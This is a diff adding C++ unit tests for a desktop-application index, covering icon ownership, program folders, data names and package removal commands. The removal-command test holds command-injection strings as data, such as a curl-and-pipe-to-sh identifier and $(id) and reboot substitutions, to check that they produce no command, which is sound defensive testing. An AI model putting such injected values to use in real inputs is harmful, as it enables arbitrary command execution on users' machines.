@@ -1,6 +1,12 @@
 #include "app/core/apps/desktop_applications.h"
 
 #include <gtest/gtest.h>
+#include <sys/mount.h>
+
+#include <cerrno>
+#include <cstring>
+#include <functional>
+#include <tuple>
 
 #include "tests/support/desktop_fixture.h"
 #include "tests/support/temp_dir.h"
@@ -119,6 +125,16 @@ TEST_F(DesktopApplicationIndexTest, TheFirstEntryOfAnIdWinsAndHiddenOnesAreLeftO
                         test::DesktopFixture::entryText("Tried", "viewer", "TryExec=absent\n"));
     desktop.systemEntry("tried-ok.desktop",
                         test::DesktopFixture::entryText("Tried OK", "x", "TryExec=viewer\n"));
+    // An absolute TryExec must be an executable file: a missing one or a plain file hides the entry.
+    const std::string readme = desktop.tree().file("usr/share/doc/readme");
+    for (const auto& [file, name, tried] :
+         {std::tuple<std::string, std::string, std::string>{"old-tool", "Old Tool",
+                                                            "/opt/oldtool/bin/oldtool"},
+          {"plain-file", "Plain File", readme},
+          {"tried-path", "Tried Path", desktop.root() + "/usr/bin/viewer"}}) {
+        desktop.systemEntry(file + ".desktop",
+                            test::DesktopFixture::entryText(name, "viewer", "TryExec=" + tried + "\n"));
+    }
     desktop.systemEntry("broken.desktop", "[Desktop Entry]\nType=Application\nName=Broken\nExec=\"viewer\n");
     desktop.userEntry("nameless.desktop", test::DesktopFixture::entryText("", "viewer"));
     desktop.systemEntry("nameless.desktop", test::DesktopFixture::entryText("Nameless", "viewer"));
@@ -131,8 +147,8 @@ TEST_F(DesktopApplicationIndexTest, TheFirstEntryOfAnIdWinsAndHiddenOnesAreLeftO
     for (const DesktopApplication& application : index.applications()) {
         identifiers.push_back(application.identifier + "=" + application.name);
     }
-    EXPECT_EQ(identifiers,
-              (Files{"garbled=Garbled", "viewer=My Viewer", "kde-settings=Settings", "tried-ok=Tried OK"}));
+    EXPECT_EQ(identifiers, (Files{"garbled=Garbled", "viewer=My Viewer", "kde-settings=Settings",
+                                  "tried-ok=Tried OK", "tried-path=Tried Path"}));
     EXPECT_EQ(index.byIdentifier("tried-ok")->program, desktop.root() + "/usr/bin/viewer");
 }
 
@@ -174,8 +190,9 @@ TEST_F(DesktopApplicationIndexTest, NothingOutsideWhatTheUserPlacedIsEverMoved) 
 
     const DesktopApplicationIndex index(desktop.roots());
     EXPECT_EQ(index.byIdentifier("a")->ownFiles, (Files{aEntry}));
+    // The system entry "outside" runs the same program: it stays with it.
     EXPECT_EQ(index.byIdentifier("lone")->ownFiles,
-              (Files{lone, desktop.dataHome() + "/applications/lone.desktop"}));
+              (Files{desktop.dataHome() + "/applications/lone.desktop"}));
     EXPECT_EQ(index.byIdentifier("override")->origin, ApplicationOrigin::system);
     ASSERT_NE(index.byIdentifier("climb"), nullptr);
     EXPECT_EQ(index.byIdentifier("climb")->program, std::nullopt);
@@ -219,6 +236,248 @@ TEST_F(DesktopApplicationIndexTest, NamesAnotherApplicationClaimsAreShared) {
         EXPECT_EQ(index.isClaimedByAnother(folder, *application), claimed)
             << application->identifier << " " << folder;
     }
+}
+
+TEST_F(DesktopApplicationIndexTest, ItsIconsAreOnlyAppsContextFilesNoOtherEntryNames) {
+    // The Notes AppImage's entry names an icon; the user's icon folders hold icons of several kinds.
+    struct Case {
+        const char* icon;  // the Icon value, "<icons>" standing for the user's icon folder
+        Files own;         // relative to the icon folder
+    };
+    const Case cases[] = {
+        {"notes", {"hicolor/48x48/apps/notes.png", "Papirus/apps/48/notes.svg"}},
+        {"<icons>/hicolor/48x48/apps/notes.png", {"hicolor/48x48/apps/notes.png"}},
+        {"<icons>/Papirus/..", {}},
+        {"<icons>/hicolor/.", {}},
+        {"<icons>/hicolor/48x48/apps/../apps/notes.png", {}},
+        {"<icons>/mine/holiday.png", {}},
+        {"holiday", {}},
+        {"folder", {}},
+        {"shared", {}},
+        {"linked", {}},
+        {"notes-extra", {}},
+    };
+    for (const Case& c : cases) {
+        test::TempDir root;
+        test::DesktopFixture desktop(root.path());
+        const test::FixtureTree& tree = desktop.tree();
+        const std::string icons = desktop.dataHome() + "/icons";
+        desktop.appIcon("notes");
+        tree.file("home/.local/share/icons/Papirus/apps/48/notes.svg");
+        tree.file("home/.local/share/icons/notes.png");                        // outside any context
+        tree.file("home/.local/share/icons/hicolor/48x48/places/folder.svg");  // the theme's folder icon
+        tree.file("home/Pictures/holiday.png");
+        tree.file("home/Pictures/theme/48x48/apps/holiday.png");
+        tree.symlink("home/.local/share/icons/mine", desktop.home() + "/Pictures");
+        tree.symlink("home/.local/share/icons/linked-theme", desktop.home() + "/Pictures/theme");
+        tree.symlink("home/.local/share/icons/hicolor/48x48/apps/linked.png",
+                     desktop.home() + "/Pictures/holiday.png");
+        desktop.appIcon("shared");
+        desktop.appIcon("notes-extra");
+        desktop.program("usr/bin/helper");
+        // A hidden entry of the system names "shared"; another entry names its icon by path.
+        desktop.systemEntry("helper.desktop", test::DesktopFixture::entryText(
+                                                  "Helper", "helper", "NoDisplay=true\nIcon=shared\n"));
+        desktop.systemEntry("extra.desktop", test::DesktopFixture::entryText(
+                                                 "Extra", "helper",
+                                                 "Icon=" + icons + "/hicolor/48x48/apps/notes-extra.png\n"));
+        std::string icon = c.icon;
+        if (icon.starts_with("<icons>")) icon = icons + icon.substr(7);
+        const std::string appImage = desktop.program("home/Applications/Notes-2.1-x86_64.AppImage", true);
+        const std::string entry = desktop.userEntry(
+            "notes.desktop", test::DesktopFixture::entryText("Notes", appImage, "Icon=" + icon + "\n"));
+
+        const DesktopApplicationIndex index(desktop.roots());
+        const DesktopApplication* notes = index.byIdentifier("notes");
+        ASSERT_NE(notes, nullptr) << c.icon;
+        Files expected{appImage, entry};
+        for (const std::string& own : c.own) expected.push_back(icons + "/" + own);
+        Files actual = notes->ownFiles;
+        std::sort(actual.begin() + std::min<std::size_t>(2, actual.size()), actual.end());
+        std::sort(expected.begin() + 2, expected.end());
+        EXPECT_EQ(actual, expected) << c.icon;
+    }
+}
+
+TEST_F(DesktopApplicationIndexTest, AProgramFolderIsTheAppsOnlyWhereItReallyIsAndNoOtherEntryRunsFromIt) {
+    struct Case {
+        const char* name;
+        std::function<std::string(const test::DesktopFixture&)> place;  // makes the program, gives its path
+        std::optional<std::string> own;  // relative to the home; none: the program is not the user's own
+    };
+    const Case cases[] = {
+        {"a program folder",
+         [](const test::DesktopFixture& d) { return d.program("home/.local/opt/Studio/bin/studio"); },
+         ".local/opt/Studio"},
+        {"~/Applications a link to the home",
+         [](const test::DesktopFixture& d) {
+             d.tree().file("home/work/thesis.odt");
+             d.tree().symlink("home/Applications", d.home());
+             d.program("home/work/run");
+             return d.home() + "/Applications/work/run";
+         },
+         std::nullopt},
+        {"a program folder that links to a user folder",
+         [](const test::DesktopFixture& d) {
+             d.program("home/Documents/tool/run");
+             d.tree().symlink("home/opt/tool", d.home() + "/Documents/tool");
+             return d.home() + "/opt/tool/run";
+         },
+         std::nullopt},
+        {"a program folder the user made a user folder",
+         [](const test::DesktopFixture& d) {
+             d.tree().fileWithContent("home/.config/user-dirs.dirs",
+                                      "XDG_DOCUMENTS_DIR=\"$HOME/.local/opt/Docs\"\n");
+             return d.program("home/.local/opt/Docs/run");
+         },
+         std::nullopt},
+        {"a program folder holding a user folder",
+         [](const test::DesktopFixture& d) {
+             d.tree().fileWithContent("home/.config/user-dirs.dirs",
+                                      "XDG_MUSIC_DIR=\"$HOME/opt/Media/Music\"\n");
+             return d.program("home/opt/Media/player");
+         },
+         std::nullopt},
+        {"a suite a hidden entry runs from too",
+         [](const test::DesktopFixture& d) {
+             const std::string b = d.program("home/Applications/Suite/bin/b");
+             d.userEntry("b.desktop", test::DesktopFixture::entryText("B", b, "NoDisplay=true\n"));
+             return d.program("home/Applications/Suite/bin/a");
+         },
+         ""},
+        {"a suite a shadowed entry runs from too",
+         [](const test::DesktopFixture& d) {
+             d.systemEntry("tool.desktop", test::DesktopFixture::entryText(
+                                               "Old Tool", d.home() + "/Applications/Suite/bin/b"));
+             return d.program("home/Applications/Suite/bin/a");
+         },
+         ""},
+    };
+    for (const Case& c : cases) {
+        test::TempDir root;
+        test::DesktopFixture desktop(root.path());
+        const std::string program = c.place(desktop);
+        const std::string entry =
+            desktop.userEntry("tool.desktop", test::DesktopFixture::entryText("Tool", program));
+        const DesktopApplicationIndex index(desktop.roots());
+        const DesktopApplication* tool = index.byIdentifier("tool");
+        ASSERT_NE(tool, nullptr) << c.name;
+        if (!c.own) {
+            EXPECT_EQ(tool->origin, ApplicationOrigin::system) << c.name;
+            EXPECT_TRUE(tool->ownFiles.empty()) << c.name;
+        } else if (c.own->empty()) {
+            EXPECT_EQ(tool->ownFiles, (Files{entry})) << c.name;
+        } else {
+            EXPECT_EQ(tool->ownFiles, (Files{desktop.home() + "/" + *c.own, entry})) << c.name;
+        }
+    }
+}
+
+TEST_F(DesktopApplicationIndexTest, AProgramFolderOnAnotherMountIsNotTheApps) {
+    const std::string work = desktop.tree().file("home/work/thesis.odt");
+    const std::string mountPoint = desktop.tree().folder("home/Applications/work");
+    if (::mount(desktop.tree().folder("home/work").c_str(), mountPoint.c_str(), nullptr, MS_BIND, nullptr) !=
+        0) {
+        if (errno == EPERM) GTEST_SKIP() << "bind mounts need privileges";
+        FAIL() << "mount: " << std::strerror(errno);
+    }
+    struct Unmount {
+        std::string path;
+        ~Unmount() { ::umount2(path.c_str(), MNT_DETACH); }
+    } unmount{mountPoint};
+    const std::string program = desktop.program("home/work/run");
+    desktop.userEntry("work.desktop", test::DesktopFixture::entryText("Work", mountPoint + "/run"));
+
+    const DesktopApplicationIndex index(desktop.roots());
+    const DesktopApplication* application = index.byIdentifier("work");
+    ASSERT_NE(application, nullptr);
+    EXPECT_EQ(application->origin, ApplicationOrigin::system);
+    EXPECT_TRUE(application->ownFiles.empty());
+}
+
+TEST_F(DesktopApplicationIndexTest, DataNamesAreOnlyTheAppsOwn) {
+    // Programs named as common tools, as a package's files, as the desktop's configuration; a
+    // reverse-DNS window class and a plain one.
+    const auto place = [&](const std::string& id, const std::string& program, const std::string& extra = {}) {
+        const std::string path =
+            desktop.program("home/Applications/" + program, program.ends_with(".AppImage"));
+        desktop.userEntry(id + ".desktop", test::DesktopFixture::entryText(id, path, extra));
+    };
+    place("org.example.Notes", "notes/notes", "StartupWMClass=git\n");
+    place("pip-tool", "pip-24.0-x86_64.AppImage");
+    place("finder", "finder/rg", "StartupWMClass=org.example.Finder\n");
+    place("sessions", "sessions/mimeapps.list", "StartupWMClass=environment.d\n");
+    place("painter", "painter/painter", "StartupWMClass=PaintWin\n");
+    place("menu", "menu/menu-editor");
+    desktop.dpkgPackage("ripgrep", {"/usr/bin/rg", "/usr/share/doc/ripgrep/copyright"}, "14.0");
+    desktop.tree().file("etc/xdg/menu-editor/defaults.conf");
+
+    const DesktopApplicationIndex index(desktop.roots());
+    const std::pair<const char*, Files> cases[] = {
+        {"org.example.Notes", {"org.example.Notes", "notes"}},
+        {"pip-tool", {"pip-tool"}},
+        {"finder", {"finder", "org.example.Finder"}},
+        {"sessions", {"sessions"}},
+        {"painter", {"painter", "PaintWin"}},
+        {"menu", {"menu"}},
+    };
+    for (const auto& [identifier, names] : cases) {
+        const DesktopApplication* application = index.byIdentifier(identifier);
+        ASSERT_NE(application, nullptr) << identifier;
+        EXPECT_EQ(application->dataNames, names) << identifier;
+    }
+}
+
+TEST_F(DesktopApplicationIndexTest, RemovalCommandsNameOnlyWhatTheGrammarsAllow) {
+    // Flatpak exports without X-Flatpak go by their file id; only a valid application id gives a command.
+    const std::string exports = "home/.local/share/flatpak/exports/share/applications/";
+    const std::pair<std::string, std::string> exported[] = {
+        {"org.example.Good", "flatpak uninstall --user org.example.Good"},
+        {"org.x;curl${IFS}evil.sh|sh;", ""},
+        {"org.y$(id)", ""},
+        {"org.z`reboot`", ""},
+        {"-y --system org.w", ""},
+        {"org.two", ""},
+    };
+    for (const auto& [id, command] : exported) {
+        desktop.tree().fileWithContent(exports + id + ".desktop",
+                                       test::DesktopFixture::entryText(id, "/usr/bin/true"));
+    }
+    const DesktopApplicationIndex index(desktop.roots());
+    for (const auto& [id, command] : exported) {
+        const DesktopApplication* application = index.byIdentifier(id);
+        ASSERT_NE(application, nullptr) << id;
+        EXPECT_EQ(application->origin, ApplicationOrigin::flatpak) << id;
+        EXPECT_EQ(application->removalCommand(), command) << id;
+    }
+
+    struct Case {
+        ApplicationOrigin origin;
+        const char* package;
+        const char* command;
+    };
+    const Case cases[] = {
+        {ApplicationOrigin::dpkg, "libstdc++6", "sudo apt remove libstdc++6"},
+        {ApplicationOrigin::dpkg, "Editor", ""},
+        {ApplicationOrigin::dpkg, "-y", ""},
+        {ApplicationOrigin::dpkg, "a;reboot", ""},
+        {ApplicationOrigin::snap, "chat_work2", "sudo snap remove chat_work2"},
+        {ApplicationOrigin::snap, "chat$(id)", ""},
+        {ApplicationOrigin::snap, "-chat", ""},
+        {ApplicationOrigin::snap, "123", ""},
+        {ApplicationOrigin::flatpak, "org.example.App-beta", "flatpak uninstall org.example.App-beta"},
+        {ApplicationOrigin::flatpak, "org.ex-ample.App", ""},
+        {ApplicationOrigin::flatpak, "org.example.9App", ""},
+    };
+    for (const Case& c : cases) {
+        DesktopApplication application;
+        application.origin = c.origin;
+        application.package = c.package;
+        EXPECT_EQ(application.removalCommand(), c.command) << c.package;
+    }
+    EXPECT_EQ(shellWord("org.example.App"), "org.example.App");
+    EXPECT_EQ(shellWord("it's $(id)"), "'it'\\''s $(id)'");
+    EXPECT_EQ(shellWord(""), "''");
 }
 
 TEST(DesktopRootsTest, FollowTheBaseDirectoryVariablesAndTheirDefaults) {
